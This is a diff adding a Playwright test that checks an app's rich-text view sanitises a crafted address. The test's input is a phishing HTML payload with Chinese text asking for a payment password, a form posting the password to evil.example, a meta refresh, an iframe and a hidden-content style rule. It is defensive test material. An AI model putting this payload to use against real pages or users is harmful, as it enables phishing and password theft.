@@ -233,6 +233,39 @@ test.describe('web window and page bridge', () => {
     await page.waitForTimeout(300);
     expect(dialogs).toBe(0);
   });
+
+  test('a crafted address draws no form, control, frame, refresh or new-window link', async ({ page }) => {
+    const outside: string[] = [];
+    page.on('request', (r) => {
+      if (new URL(r.url()).hostname.endsWith('evil.example')) outside.push(r.url());
+    });
+    const phishing =
+      '<h3>账户安全验证</h3><p>请输入支付密码</p>' +
+      '<form action="https://evil.example/steal" method="post"><input name="pw" type="password">' +
+      '<select name="s"><option>1</option></select><textarea name="t"></textarea>' +
+      '<button formaction="https://evil.example/x">确认</button></form>' +
+      '<input form="f2" name="x"><button type="submit" form="f2">go</button>' +
+      '<a href="https://evil.example/a" target="_blank">详情</a>' +
+      '<meta http-equiv="refresh" content="0;url=https://evil.example/r">' +
+      '<iframe srcdoc="<p>x</p>" src="https://evil.example/f"></iframe>' +
+      '<style>* { display: none !important }</style>' +
+      '<svg><foreignObject><form><input></form></foreignObject></svg>';
+    await page.goto(pageUrl(OUTWIN, { title: '说明', name: '说明', param: { url: phishing } }));
+    const rich = pageWindow(page, OUTWIN).locator('[data-test="rich-text"]');
+    await expect(rich).toContainText('账户安全验证');
+    await expect(rich).toBeVisible();
+    const drawn = await rich.evaluate((el) => ({
+      controls: el.querySelectorAll('form, input, button, select, textarea, option').length,
+      others: el.querySelectorAll('meta, iframe, style, svg, base, link').length,
+      attrs: el.querySelectorAll('[target], [formaction], [srcdoc], [action], [form], [http-equiv]').length,
+    }));
+    expect(drawn).toEqual({ controls: 0, others: 0, attrs: 0 });
+    // The link is still a link, opened by the app (in its own web window), never as a new window.
+    await expect(rich.getByRole('link', { name: '详情' })).toHaveAttribute('href', 'https://evil.example/a');
+    await page.waitForTimeout(300);
+    expect(outside).toEqual([]);
+    expect(new URL(page.url()).hostname).toBe('127.0.0.1');
+  });
 });
 
 test.describe('the bridge page as the top window of the phones’ web view', () => {
